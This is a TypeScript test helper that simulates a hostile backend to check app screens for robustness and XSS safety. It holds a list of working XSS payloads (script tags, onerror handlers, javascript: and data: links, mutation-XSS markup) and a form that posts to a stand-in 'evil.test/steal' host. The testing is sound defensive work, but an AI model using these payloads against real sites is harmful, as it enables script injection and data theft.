// A hostile service for screen tests: per endpoint it answers with broken JSON, an empty body, a
// server error, no answer, a slow answer, null or missing lists and records, swapped types, very
// long texts and markup meant to run. A run drives one screen through one such answer and records
// what the user would see and what the page did, for the checks below.
import { expect, vi } from "vitest";
import type { Json, Params, Screen } from "../app/shell/native.ts";
import { exposeRootSession } from "../app/shell/session.ts";
import type { Settings } from "../app/shell/settings.ts";
import { Harness, type HarnessOptions, type Toast } from "./harness.ts";
import { NO_ANSWER, RawAnswer, type RecordedRequest } from "./service.ts";

// ---- what the service sends ---------------------------------------------------------------------

/** The session token of every run: distinctive, so any copy of it is found. */
export const TOKEN = "tok_hostile_5e1f0c7d9a";

/**
 * A payload that ran leaves this on `window` and sets the document's title to a number (jsdom runs
 * handlers against a window of its own), or calls alert, or asks evil.test.
 */
export const MARK = "__hostile";
export const EVIL_HOST = "evil.test";

export interface Vector {
  name: string;
  text: string;
}

/** Markup that tries to run, navigate or send, put into every text and HTML field of an answer. */
export const VECTORS: Vector[] = [
  { name: "script tag", text: `<script>document.title=window.${MARK}=1;alert(1)</script>标题` },
  { name: "img onerror", text: `<img src="x:" onerror="document.title=window.${MARK}=2;alert(2)">` },
  {
    name: "event handlers",
    text: `<div onclick="document.title=window.${MARK}=3" onmouseover="alert(3)" autofocus tabindex="0" onfocus="document.title=window.${MARK}=3">看</div><body onload="document.title=window.${MARK}=3">`,
  },
  {
    // As an address too: the text itself starts with the scheme.
    name: "javascript: address",
    text: `javascript:document.title=window.${MARK}=4//<a href="javascript:document.title=window.${MARK}=4">点</a><a href=" JaVaScRiPt:alert(4)">x</a>`,
  },
  {
    name: "data: address",
    text: `data:text/html,<script>parent.document.title=parent.${MARK}=5</script><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCg1KTwvc2NyaXB0Pg==">d</a><object data="data:text/html,<script>alert(5)</script>"></object>`,
  },
  {
    name: "svg with script",
    text: `<svg onload="document.title=window.${MARK}=6"><script>document.title=window.${MARK}=6</script><a xlink:href="javascript:alert(6)"><text>x</text></a><animate attributeName="href" to="javascript:alert(6)"/><foreignObject><img src="x:" onerror="alert(6)"></foreignObject></svg>`,
  },
  {
    name: "iframe",
    text: `<iframe src="https://${EVIL_HOST}/frame" srcdoc="<script>parent.document.title=parent.${MARK}=7</script>"></iframe><embed src="https://${EVIL_HOST}/e.swf">`,
  },
  {
    name: "form",
    text: `<form action="https://${EVIL_HOST}/steal" method="post"><input name="t" value="x" autofocus onfocus="alert(8)"><button formaction="javascript:alert(8)">提交</button></form>`,
  },
  {
    name: "css expression and url(javascript:)",
    text: `<p style="width:expression(document.title=window.${MARK}=9);background:url(javascript:alert(9))">样</p><style>*{background:url("https://${EVIL_HOST}/css")}</style><link rel="stylesheet" href="https://${EVIL_HOST}/s.css">`,
  },
  {
    name: "broken markup",
    text: `<<img src="x:" onerror=document.title=window.${MARK}=10//"><a href='jav&#x09;ascript:alert(10)'>x</a><p <b>未闭合 <img src=x: onerror=alert(10) <script`,
  },
  {
    name: "meta refresh and base",
    text: `<meta http-equiv="refresh" content="0;url=https://${EVIL_HOST}/"><base href="https://${EVIL_HOST}/">`,
  },
  {
    name: "mutation through noscript",
    text: `<noscript><p title="</noscript><img src=x: onerror=document.title=window.${MARK}=12>"></noscript><math><mtext><table><mglyph><style><img src=x: onerror=alert(12)>`,
  },
];

/** 10 000 characters. */
export const LONG_TEXT = "长文本".repeat(3334).slice(0, 10_000);

export type Fault =
  | "malformed JSON"
  | "empty body"
  | "HTTP 500"
  | "time-out"
  | "slow answer"
  | "null lists and records"
  | "missing lists and records"
  | "null entries in lists"
  | "numbers as text, text as numbers"
  | "10 000-character texts"
  | "refused"
  | `xss: ${string}`;

/** Faults where no readable answer comes. */
export const NO_BODY: Fault[] = ["malformed JSON", "empty body", "HTTP 500", "time-out"];
/** Faults where an answer with a strange shape comes. */
export const SHAPES: Fault[] = [
  "slow answer",
  "null lists and records",
  "missing lists and records",
  "null entries in lists",
  "numbers as text, text as numbers",
  "10 000-character texts",
];
export const XSS: Fault[] = VECTORS.map((v) => `xss: ${v.name}` as const);
export const ALL_FAULTS: Fault[] = [...NO_BODY, ...SHAPES, "refused", ...XSS];

/** The message of a refusal: markup, so that a toast drawing it as HTML is caught. */
export const REFUSAL_MSG = `操作失败<img src="x:" onerror="document.title=window.${MARK}=99">`;

const mapStrings = (v: Json, f: (s: string, key: string) => Json, key = ""): Json => {
  if (typeof v === "string") return f(v, key);
  if (Array.isArray(v)) return v.map((x) => mapStrings(x, f, key));
  if (v && typeof v === "object") {
    const out: { [k: string]: Json } = {};
    for (const [k, x] of Object.entries(v)) out[k] = k === "errcode" ? x : mapStrings(x, f, k);
    return out;
  }
  return v;
};

const swapTypes = (v: Json, key = ""): Json => {
  if (key === "errcode") return typeof v === "number" ? String(v) : v;
  if (typeof v === "number") return String(v);
  if (typeof v === "string") return /^-?\d+(\.\d+)?$/.test(v) ? Number(v) : 12345;
  if (Array.isArray(v)) return v.map((x) => swapTypes(x));
  if (v && typeof v === "object") {
    const out: { [k: string]: Json } = {};
    for (const [k, x] of Object.entries(v)) out[k] = swapTypes(x, k);
    return out;
  }
  return v;
};

const holes = (v: Json): Json => {
  if (Array.isArray(v)) return [null, 7, "行", [], ...v.map(holes), null];
  if (v && typeof v === "object") {
    const out: { [k: string]: Json } = {};
    for (const [k, x] of Object.entries(v)) out[k] = holes(x);
    return out;
  }
  return v;
};

const nulled = (body: Json): Json => {
  if (!body || typeof body !== "object" || Array.isArray(body)) return body;
  const out: { [k: string]: Json } = {};
  for (const [k, x] of Object.entries(body)) out[k] = x && typeof x === "object" ? null : x;
  return out;
};

/** The answer to give for a fault, built from a good answer of the endpoint. */
export function hostileAnswer(fault: Fault, good: Json): unknown {
  switch (fault) {
    case "malformed JSON":
      return new RawAnswer(`{"errcode":0,"list":[{"id":1,"title":"半截`);
    case "empty body":
      return new RawAnswer("");
    case "HTTP 500":
      // A body that would read as a success: the status must win.
      return new RawAnswer(JSON.stringify(good), 500);
    case "time-out":
    case "slow answer":
      return NO_ANSWER;
    case "null lists and records":
      return nulled(good);
    case "missing lists and records":
      return { errcode: 0 };
    case "null entries in lists":
      return holes(good);
    case "numbers as text, text as numbers":
      return swapTypes(good);
    case "10 000-character texts":
      return mapStrings(good, () => LONG_TEXT);
    case "refused":
      return { errcode: 2, msg: REFUSAL_MSG };
  }
  const vector = VECTORS.find((v) => fault === `xss: ${v.name}`);
  if (!vector) throw new Error(`unknown fault ${fault}`);
  return mapStrings(good, () => vector.text);
}

// ---- the table of screens -------------------------------------------------------------------------

/** What the user must see when an endpoint brings no readable answer, or a refusal. */
export type Outcome =
  /** Page helpers: the network-failure toast. */
  | "internetFail"
  /** QK wrappers: "请求失败,稍后再试". */
  | "requestFail"
  /** The refusal's `msg` as a toast, and the window closed 200 ms later (kept when it is `root`). */
  | "dealNotRight"
  /** The refusal's `msg` as a toast; the window stays. */
  | "msgToast"
  /** The refusal's `msg` as a toast; the window closes 200 ms later. */
  | "msgToastClose"
  /** No toast at all. */
  | "quiet";

export const INTERNET_FAIL = "网络错误,请检查网络并重启APP！";
export const REQUEST_FAIL = "请求失败,稍后再试";

export interface EndpointRow {
  /** Endpoint path below the service base. */
  path: string;
  /** Names the case when one path is reached in two ways. */
  label?: string;
  /** A good answer, the ground of the hostile ones. */
  good: Json;
  /** What the endpoint answers while another endpoint is under test; default `good`. */
  baseline?: Json;
  /**
   * A paid or booking endpoint: the fields its requests may carry, each an id. The service decides
   * every price; a field that names an amount fails the run.
   */
  onlyIds?: string[];
  /** "qk": sent through the QK wrappers (15 s time-out). Default the page helpers (the shell's 30 s). */
  via?: "page" | "qk";
  /** Makes the request once the screen has loaded with good answers; absent: the screen asks on load. */
  trigger?: (h: Harness, win: string) => Promise<void>;
  /** What the user sees without a readable answer; default by `via`. */
  none?: Outcome;
  /** What the user sees on a refusal; default "dealNotRight". */
  refused?: Outcome;
  /**
   * What the user does with a strange answer once it is drawn (tapping a banner, a card, a link),
   * so that what the answer put into addresses and page parameters is followed too.
   */
  after?: (h: Harness, win: string) => Promise<void>;
  /** What must still hold after a failure (what the user typed, counters): runs before the window may close. */
  kept?: (h: Harness, win: string) => void;
}

export interface ScreenRow {
  /** Page path. */
  path: string;
  /** The screen itself, for a page not in the app's registry (the suite's own checks). */
  screen?: Screen;
  params?: Params;
  /** A tab page: runs as `root`. */
  tab?: boolean;
  /** Settings of the run besides the harness's (the system type, sandbox addresses). */
  settings?: Partial<Settings>;
  /** Signed in (default) or not. */
  session?: boolean;
  endpoints: EndpointRow[];
  /** Endpoints the screen may also call (their good answers); anything else is a stray request. */
  also?: { path: string; good: Json; baseline?: Json }[];
}

export const windowOf = (s: ScreenRow): string => (s.tab ? "root" : (s.path.split("/").pop() ?? s.path));

export const sessionStore = (): Record<string, Json> => ({
  UserData: { access_token: TOKEN, uinfo: { nickname: "测试用户", rytoken: "ry_hostile", ryuid: "9" } },
  token: TOKEN,
  rytoken: "ry_hostile",
  ryuid: "9",
  userinfo: { nickname: "测试用户", rytoken: "ry_hostile", ryuid: "9" },
});

// ---- one run ----------------------------------------------------------------------------------------

export interface Run {
  h: Harness;
  screen: ScreenRow;
  endpoint: EndpointRow;
  fault: Fault;
  win: string;
  /** Requests to the endpoint under test. */
  hits: RecordedRequest[];
  /** The window was open right after the answer, and 250 ms later. */
  openAfterAnswer: boolean;
  openLater: boolean;
  toasts: Toast[];
  alerts: string[];
  /** Addresses something tried to fetch outside the scripted service. */
  strayFetches: string[];
  consoleLines: unknown[][];
  rejections: unknown[];
  pageErrors: unknown[];
  windowKeysAdded: string[];
  locationChanged: boolean;
  /** Dangerous markup found in the drawn document. */
  findings: string[];
  keptError?: unknown;
}

const TIMEOUT_MS = { page: 30_000, qk: 15_000 };

/** Drives the screen through one hostile answer of one endpoint and records what happened. */
export async function runHostile(screen: ScreenRow, endpoint: EndpointRow, fault: Fault): Promise<Run> {
  const win = windowOf(screen);
  const probes = installProbes();
  vi.useFakeTimers({ toFake: ["setTimeout", "clearTimeout", "setInterval", "clearInterval", "Date"] });
  const opts: HarnessOptions = {
    root: screen.tab ? screen.path : "__blank_root",
    settings: screen.settings,
    store: screen.session === false ? {} : sessionStore(),
    prefs: screen.session === false ? {} : { islogin: "1" },
    pages: {
      __blank_root: (p) => exposeRootSession(p),
      ...(screen.screen ? { [screen.path]: screen.screen } : {}),
    },
  };
  const h = new Harness(opts);
  for (const e of [...screen.endpoints, ...(screen.also ?? [])]) h.service.on(e.path, e.baseline ?? e.good);
  const answer = hostileAnswer(fault, endpoint.good);
  if (!endpoint.trigger) h.service.on(endpoint.path, answer);

  await h.start();
  if (!screen.tab) await h.open(screen.path, screen.params ?? {}, win);
  if (endpoint.trigger) {
    h.service.on(endpoint.path, answer);
    await endpoint.trigger(h, win);
  }

  if (fault === "time-out") {
    await h.advance(TIMEOUT_MS[endpoint.via ?? "page"] + 500);
  } else if (fault === "slow answer") {
    await h.advance(3000);
    for (let req = h.service.pending(endpoint.path); req; req = h.service.pending(endpoint.path))
      req.respond(endpoint.good);
  }
  await h.settle();

  let keptError: unknown;
  if (endpoint.kept && (NO_BODY.includes(fault) || fault === "refused")) {
    try {
      endpoint.kept(h, win);
    } catch (e) {
      keptError = e;
    }
  }
  const drawn = !NO_BODY.includes(fault) && fault !== "refused";
  if (endpoint.after && drawn) await endpoint.after(h, win);
  const openAfterAnswer = !!h.window(win);
  // A window that closes takes its markup with it: look before and after.
  const findings = dangerIn(h.container);
  await h.advance(250);
  const openLater = !!h.window(win);
  // Refresh animations end 1500 ms after a reload; toasts last up to 5 s.
  await h.advance(2000);

  const run: Run = {
    h,
    screen,
    endpoint,
    fault,
    win,
    hits: h.service.to(endpoint.path),
    openAfterAnswer,
    openLater,
    toasts: h.toasts(),
    findings: [...new Set([...findings, ...dangerIn(h.container)])],
    keptError,
    ...probes.collect(h),
  };
  probes.remove();
  return run;
}

interface Probes {
  collect(
    h: Harness,
  ): Pick<
    Run,
    | "alerts"
    | "strayFetches"
    | "consoleLines"
    | "rejections"
    | "pageErrors"
    | "windowKeysAdded"
    | "locationChanged"
  >;
  remove(): void;
}

function installProbes(): Probes {
  const w = window as unknown as Record<string, unknown>;
  const keys = new Set(Object.keys(w));
  const href = window.location.href;
  const title = document.title;
  const alerts: string[] = [];
  const strayFetches: string[] = [];
  const consoleLines: unknown[][] = [];
  const rejections: unknown[] = [];
  const pageErrors: unknown[] = [];
  const restores: (() => void)[] = [];
  // happy-dom has no alert and friends: put probes in whether or not the functions exist.
  const stub = (target: object, key: string, fn: (...args: unknown[]) => unknown) => {
    const t = target as Record<string, unknown>;
    const had = Object.getOwnPropertyDescriptor(t, key);
    Object.defineProperty(t, key, { value: fn, configurable: true, writable: true });
    restores.push(() => {
      if (had) Object.defineProperty(t, key, had);
      else delete t[key];
    });
  };
  for (const n of ["alert", "confirm", "prompt", "print"]) {
    stub(window, n, (m) => {
      alerts.push(`${n}: ${String(m)}`);
      return n === "confirm" ? false : null;
    });
  }
  stub(window, "open", (u) => {
    strayFetches.push(`window.open ${String(u)}`);
    return null;
  });
  stub(globalThis, "fetch", (u) => {
    strayFetches.push(String(u instanceof Request ? u.url : u));
    return Promise.reject(new TypeError("no network in screen tests"));
  });
  const spies = (["log", "info", "debug", "warn", "error"] as const).map((n) =>
    vi.spyOn(console, n).mockImplementation((...args: unknown[]) => {
      consoleLines.push(args);
    }),
  );
  const onRejection = (e: unknown) => rejections.push(e);
  const onError = (e: ErrorEvent) => pageErrors.push(e.error ?? e.message);
  process.on("unhandledRejection", onRejection);
  window.addEventListener("error", onError);
  return {
    collect: (h) => ({
      alerts,
      strayFetches,
      consoleLines: [...consoleLines, ...h.logs],
      rejections,
      pageErrors: [...pageErrors, ...h.host.errors],
      windowKeysAdded: [
        ...Object.keys(w).filter((k) => !keys.has(k) && k.includes(MARK)),
        ...(document.title !== title ? [`document.title = ${document.title}`] : []),
      ],
      locationChanged: window.location.href !== href,
    }),
    remove: () => {
      for (const s of spies) s.mockRestore();
      for (const r of restores.splice(0).reverse()) r();
      process.off("unhandledRejection", onRejection);
      window.removeEventListener("error", onError);
      for (const k of Object.keys(w)) if (k.includes(MARK)) delete w[k];
      document.title = title;
    },
  };
}

// ---- what a document must never hold -------------------------------------------------------------

/** Attributes whose address a tap, a submit or a frame follows (pictures and players never run one). */
const FOLLOWED = ["href", "action", "formaction", "xlink:href"];
const EMBEDS = ["iframe", "frame", "embed", "object"];
const FORBIDDEN = "script, object, embed, applet, form, base, link, meta, style, frame, frameset, portal";

/** Markup in `root` through which a payload could run, navigate or send. */
export function dangerIn(root: ParentNode): string[] {
  const out: string[] = [];
  for (const el of root.querySelectorAll(FORBIDDEN)) out.push(`<${el.tagName.toLowerCase()}>`);
  for (const f of root.querySelectorAll("iframe")) {
    // Only the host's own view of an outside web page, at a web address.
    if (!f.classList.contains("vh-webview") || !/^https?:\/\//i.test(f.getAttribute("src") ?? ""))
      out.push(`<iframe src=${f.getAttribute("src")}>`);
    if (f.hasAttribute("srcdoc")) out.push("<iframe srcdoc>");
  }
  for (const el of root.querySelectorAll("*")) {
    const tag = el.tagName.toLowerCase();
    for (const a of el.attributes) {
      const name = a.name.toLowerCase();
      // Browsers skip blanks and control characters inside a scheme.
      const value = [...a.value]
        .filter((c) => c.charCodeAt(0) > 0x20)
        .join("")
        .toLowerCase();
      if (name.startsWith("on")) out.push(`<${tag} ${name}>`);
      if (name === "srcdoc") out.push(`<${tag} srcdoc>`);
      const followed =
        FOLLOWED.includes(name) ||
        (EMBEDS.includes(tag) && (name === "src" || name === "data")) ||
        ((tag === "animate" || tag === "set") && (name === "to" || name === "values"));
      if (followed && /^(javascript|vbscript|data):/.test(value))
        out.push(`<${tag} ${name}=${a.value.slice(0, 40)}>`);
      if (
        name === "style" &&
        /expression\(|url\(\s*['"]?\s*javascript:|javascript:|-moz-binding|behavior:/.test(value)
      )
        out.push(`<${tag} style=${a.value.slice(0, 60)}>`);
    }
  }
  return out;
}

// ---- the checks ---------------------------------------------------------------------------------------

const failureTexts = new Set([INTERNET_FAIL, REQUEST_FAIL, REFUSAL_MSG]);

/** What the run must show for its fault, by the endpoint's row. */
export function expectedOutcome(run: Run): Outcome | "works" | "any" {
  const { endpoint: e, fault } = run;
  if (NO_BODY.includes(fault)) return e.none ?? (e.via === "qk" ? "requestFail" : "internetFail");
  if (fault === "refused") return e.refused ?? "dealNotRight";
  return fault === "slow answer" ? "works" : "any";
}

/** The five properties every run must have. Throws (through `expect`) on the first broken one. */
export function expectHostileRun(run: Run): void {
  const where = `${run.screen.path} ← ${run.endpoint.path}${run.endpoint.label ? ` (${run.endpoint.label})` : ""}: ${run.fault}`;
  const { h } = run;
  expect(run.hits.length, `${where}: the endpoint was never asked`).toBeGreaterThan(0);

  // 1. Nothing the service sent runs.
  expect(run.findings, `${where}: dangerous markup drawn`).toEqual([]);
  expect(run.alerts, `${where}: a dialog of the browser opened`).toEqual([]);
  expect(run.strayFetches, `${where}: a request the app did not choose`).toEqual([]);
  expect(run.windowKeysAdded, `${where}: a payload set a window property`).toEqual([]);
  expect(run.locationChanged, `${where}: the document navigated`).toBe(false);
  const known = new Set([...run.screen.endpoints, ...(run.screen.also ?? [])].map((e) => e.path));
  const stray = h.service.requests.filter((r) => !known.has(r.path)).map((r) => r.url);
  expect(stray, `${where}: requests to addresses outside the screen's endpoints`).toEqual([]);

  // 2. No uncaught exception, no unhandled rejection.
  expect(run.pageErrors.map(String), `${where}: an exception reached the page`).toEqual([]);
  expect(run.rejections.map(String), `${where}: an unhandled rejection`).toEqual([]);

  // 3. No overlay, progress indicator or refresh animation left behind.
  expect(h.overlays(), `${where}: an overlay stayed`).toBe(0);
  expect(h.container.querySelectorAll(".vh-refresh-loading").length, `${where}: the refresh spins on`).toBe(
    0,
  );

  // 4. What the user sees.
  const outcome = expectedOutcome(run);
  const msgs = run.toasts.map((t) => t.msg);
  const closesAfterRefusal =
    (outcome === "dealNotRight" && run.win !== "root") || outcome === "msgToastClose";
  switch (outcome) {
    case "internetFail":
      expect(run.toasts, `${where}: the network-failure toast`).toContainEqual(
        expect.objectContaining({ msg: INTERNET_FAIL, duration: 5000, location: "center" }),
      );
      break;
    case "requestFail":
      expect(run.toasts, `${where}: the wrappers' failure toast`).toContainEqual(
        expect.objectContaining({ msg: REQUEST_FAIL, duration: 2000, location: "bottom" }),
      );
      break;
    case "dealNotRight":
      expect(run.toasts, `${where}: the refusal's msg`).toContainEqual(
        expect.objectContaining({ msg: REFUSAL_MSG, duration: 3000, location: "center" }),
      );
      break;
    case "msgToast":
    case "msgToastClose":
      expect(msgs, `${where}: the refusal's msg`).toContain(REFUSAL_MSG);
      break;
    case "quiet":
      expect(
        msgs.filter((m) => failureTexts.has(m)),
        `${where}: no message expected`,
      ).toEqual([]);
      break;
    case "works":
      expect(
        msgs.filter((m) => failureTexts.has(m)),
        `${where}: a slow answer is no failure`,
      ).toEqual([]);
      break;
  }
  // After a success the screen may close its window itself; after a failure the rules decide.
  if (outcome !== "any" && outcome !== "works") {
    expect(run.openAfterAnswer, `${where}: the window closed at once`).toBe(true);
    expect(run.openLater, `${where}: the window ${closesAfterRefusal ? "stayed" : "closed"}`).toBe(
      !closesAfterRefusal,
    );
  }
  if (run.keptError) throw run.keptError;

  // 5. The session token in no address, log line or page parameter.
  expectNoToken(run, where);

  // Paid and booking requests carry ids only.
  const ids = run.endpoint.onlyIds;
  if (ids) for (const r of run.hits) expectOnlyIds(r, ids);
}

const text = (v: unknown): string => {
  try {
    return typeof v === "string" ? v : v instanceof Error ? `${v.message} ${v.stack}` : JSON.stringify(v);
  } catch {
    return String(v);
  }
};

export function expectNoToken(run: Run, where = ""): void {
  const { h } = run;
  for (const r of h.service.requests) {
    expect(r.url, `${where}: the token in an address`).not.toContain(TOKEN);
    expect(JSON.stringify(r.fields), `${where}: the token in form fields`).not.toContain(TOKEN);
  }
  const lines = run.consoleLines.map((l) => l.map(text).join(" "));
  expect(
    lines.filter((l) => l.includes(TOKEN)),
    `${where}: the token in a log line`,
  ).toEqual([]);
  for (const op of ["OpenWindow", "OpenFrame", "OpenFrameGroup", "RunScriptIn", "SendEvent"]) {
    for (const c of h.ops(op))
      expect(text(c.args), `${where}: the token in the arguments of ${op}`).not.toContain(TOKEN);
  }
  const addresses = [...h.container.querySelectorAll("[src], [href]")].map(
    (e) => `${e.getAttribute("src") ?? ""} ${e.getAttribute("href") ?? ""}`,
  );
  expect(
    addresses.filter((a) => a.includes(TOKEN)),
    `${where}: the token in a drawn address`,
  ).toEqual([]);
}

// ---- paid and booking requests ----------------------------------------------------------------------

const MONEY = /price|money|amount|fee|cost|total|pay|jiage|jine|qian|bei|balance|sum|discount/i;

/**
 * A paid or booking request carries ids only: every field is one of `idFields` and holds an id
 * (digits, or a short code). Prices and amounts are the service's to decide.
 */
export function expectOnlyIds(req: Pick<RecordedRequest, "fields" | "path">, idFields: string[]): void {
  const allowed = new Set(idFields);
  for (const [name, value] of Object.entries(req.fields)) {
    const bare = name.replace(/^data\[([^\]]+)\]$/, "$1");
    expect(MONEY.test(bare) && !allowed.has(bare), `${req.path}: "${bare}" looks like an amount`).toBe(false);
    expect(allowed.has(bare), `${req.path}: "${bare}" is not an id field`).toBe(true);
    expect(value, `${req.path}: "${bare}" is not an id`).toMatch(/^(-?\d{1,19}|[A-Za-z0-9_-]{1,64})$/);
  }
}
